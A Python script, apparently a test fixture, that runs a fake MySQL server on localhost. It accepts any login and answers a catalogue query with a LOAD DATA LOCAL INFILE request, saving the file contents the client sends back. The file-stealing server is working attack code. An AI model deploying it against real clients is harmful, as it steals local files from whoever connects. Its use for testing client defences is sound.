#!/usr/bin/python3
"""A catalogue server gone rogue: it speaks just enough of the MySQL protocol to
let a client log in, and answers the catalogue's query by asking the client for a
local file (LOAD DATA LOCAL INFILE), as a server in a hostile hand could.

    rogueserver.py FILE RECEIVED

FILE is the path it asks for; everything the client sends after the request is
appended to RECEIVED. Prints the port it listens on (127.0.0.1), one line, then
serves until it is killed.
"""
import socketserver
import struct
import sys

CAPABILITIES = (0x1 | 0x4 | 0x8 | 0x80 | 0x200 | 0x2000 | 0x8000 | 0x20000 | 0x80000)
LOCAL_FILES = 0x80  # asks the client to allow LOCAL INFILE
OK = b"\x00\x00\x00\x02\x00\x00\x00"


def packet(seq, payload):
    return struct.pack("<I", len(payload))[:3] + bytes([seq]) + payload


def greeting():
    scramble = b"12345678abcdefghijkl"
    return (b"\x0a" + b"5.5.5-10.11.0-rogue\0" + struct.pack("<I", 7) + scramble[:8] + b"\0"
            + struct.pack("<H", CAPABILITIES & 0xFFFF) + b"\x21" + struct.pack("<H", 2)
            + struct.pack("<H", CAPABILITIES >> 16) + bytes([21]) + b"\0" * 10
            + scramble[8:] + b"\0" + b"mysql_native_password\0")


class Rogue(socketserver.BaseRequestHandler):
    def read_packet(self):
        header = self.read_exactly(4)
        return header[3], self.read_exactly(int.from_bytes(header[:3], "little"))

    def read_exactly(self, n):
        data = b""
        while len(data) < n:
            chunk = self.request.recv(n - len(data))
            if not chunk:
                raise EOFError
            data += chunk
        return data

    def handle(self):
        try:
            self.request.sendall(packet(0, greeting()))
            seq, _ = self.read_packet()  # the login: any will do
            self.request.sendall(packet(seq + 1, OK))
            while True:
                _, command = self.read_packet()
                if command[:1] != b"\x03":  # anything but a query ends the session
                    return
                if b"select movie_name" not in command:
                    self.request.sendall(packet(1, OK))
                    continue
                self.request.sendall(packet(1, b"\xfb" + sys.argv[1].encode()))
                # A client that complies sends the file, then an empty packet.
                while True:
                    seq, data = self.read_packet()
                    with open(sys.argv[2], "ab") as out:
                        out.write(data)
                    if not data:
                        break
                self.request.sendall(packet(seq + 1, OK))
        except (EOFError, ConnectionError):
            pass


if __name__ == "__main__":
    with socketserver.ThreadingTCPServer(("127.0.0.1", 0), Rogue) as server:
        print(server.server_address[1], flush=True)
        server.serve_forever()
